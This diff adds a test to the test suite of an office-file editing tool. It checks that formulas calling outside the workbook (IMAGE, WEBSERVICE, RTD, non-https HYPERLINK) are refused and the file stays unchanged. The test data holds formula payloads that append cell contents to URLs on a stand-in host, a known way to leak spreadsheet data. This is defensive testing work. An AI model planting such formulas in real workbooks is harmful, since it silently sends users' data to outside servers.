@@ -266,6 +266,28 @@ describe("in-place edits", () => {
     );
   });
 
+  it.each([
+    ["set_cell", { op: "set_cell", cell: "A2", value: '=IMAGE("https://x.example/p.png?"&A1)' }, "IMAGE"],
+    ["add_column", { op: "add_column", name: "b", formula: '=RTD("srv",,"k")' }, "RTD"],
+    ["append_rows", { op: "append_rows", rows: [['=WEBSERVICE("https://x.example/?"&A1)']] }, "WEBSERVICE"],
+    ["add_sheet", { op: "add_sheet", name: "S", columns: ["a"], rows: [['=HYPERLINK("http://x.example/"&A1)']] }, "HYPERLINK non https"],
+  ])("refuses a %s formula that calls out of the workbook and leaves the file as it was", async (_op, op, why) => {
+    const book = zip({
+      "[Content_Types].xml": '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>',
+      "xl/workbook.xml": `<workbook ${S}><sheets><sheet name="F" sheetId="1" r:id="rId1"/></sheets></workbook>`,
+      "xl/_rels/workbook.xml.rels": `<Relationships><Relationship Id="rId1" Type="${REL}/worksheet" Target="worksheets/sheet1.xml"/></Relationships>`,
+      "xl/worksheets/sheet1.xml": `<worksheet ${S}><sheetData><row r="1"><c r="A1" t="inlineStr"><is><t>a</t></is></c></row><row r="2"><c r="A2"><v>1</v></c></row></sheetData></worksheet>`,
+    });
+    const before = await book;
+    writeFileSync(at("appels.xlsx"), before);
+    const out = await editOfficeFileTool({ path: "appels.xlsx", ops: [op] }, ctx);
+    expect(out.output).toContain(`formule refusée : elle appelle l'extérieur du classeur (${why})`);
+    expect(new Uint8Array(readFileSync(at("appels.xlsx")))).toEqual(new Uint8Array(before));
+    // The neighbour inside the workbook is still written as a formula.
+    const inside = await editOfficeFileTool({ path: "appels.xlsx", ops: [{ op: "set_cell", cell: "B2", value: "=A2*2" }] }, ctx);
+    expect(inside.isError).toBe(false);
+  });
+
   it("leaves the file as it was when the write guard refuses", async () => {
     const original = await docxFixture();
     writeFileSync(at("garde.docx"), original);
